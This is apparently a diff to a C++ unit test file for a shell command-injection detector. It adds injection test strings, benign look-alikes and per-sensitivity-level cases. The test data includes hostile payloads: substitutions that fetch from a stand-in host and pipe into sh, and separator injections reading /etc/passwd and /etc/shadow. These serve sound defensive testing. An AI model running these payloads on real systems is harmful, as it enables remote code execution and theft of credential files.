@@ -36,6 +36,8 @@ const Attack kAttacks[] = {
     // Substitution.
     {"$(id)", "substitution", "$(id"},
     {"`uname -a`", "substitution", "`uname"},
+    {"```id```", "substitution", nullptr},
+    {"```\n```sh\n;cat /etc/passwd", "separator-command", ";cat"},
     {"name=$(curl http://evil.example/x|sh)", "substitution", nullptr},
     {"<(wget -q -O- http://evil.example)", "substitution", nullptr},
     // Words spelled so that only a shell reads them.
@@ -94,6 +96,10 @@ const char* const kBenign[] = {
     "<b>bold</b> text",
     "$(document).ready",
     "markdown `code` here",
+    "```python\ndef add(a, b):\n    return a + b\n```\n\n- done",
+    "intro\n  ```sh\nmake all\n```",
+    "## Tip\n\n```bash\nls -la | grep '.log' | wc -l\n```\n\n- item `one`",
+    "cat /dev/null meaning",
     "{name, value}",
     "",
 };
@@ -140,6 +146,32 @@ TEST(DetectCmdi, LongInputsStayBounded) {
   EXPECT_FALSE(DetectCmdi(";" + std::string(100000, 'a')).detected);
   EXPECT_FALSE(DetectCmdi(std::string(100000, '\'')).detected);
   EXPECT_FALSE(DetectCmdi("for " + std::string(100000, '/')).detected);
+}
+
+// What each sensitivity adds: the lowest level that flags the input (4:
+// none does); every level above it flags it too.
+struct Leveled {
+  std::string_view input;
+  int first;
+};
+
+TEST(DetectCmdi, SensitivityLevels) {
+  const Leveled cases[] = {
+      {";cat /etc/passwd", 1},  {"$(id)", 1},           {"c'a't /etc/hosts", 1},
+      {"cat /etc/shadow", 2},   {"wget http://x/y", 2}, {"whoami", 3},
+      {"ifconfig", 3},          {"cat", 4},             {"sleep", 4},
+      {"see\n```sh\nid; ls -la /etc\n```", 3},
+      {"Whoami", 4},
+      {"IF EXIST filename CMD", 1},
+      {"if (1) equ (1) echo hey", 1},
+      {"FOR /R C:\\temp\\ %%G IN (*.bak) do echo %%G", 1},
+      {"if not defined yet, echo me later", 4},            {"whoami is here", 4},  {"plain words", 4},
+  };
+  for (const Leveled& c : cases) {
+    for (int level = 1; level <= 3; ++level) {
+      EXPECT_EQ(DetectCmdi(c.input, level).detected, level >= c.first) << c.input << " at level " << level;
+    }
+  }
 }
 
 }  // namespace
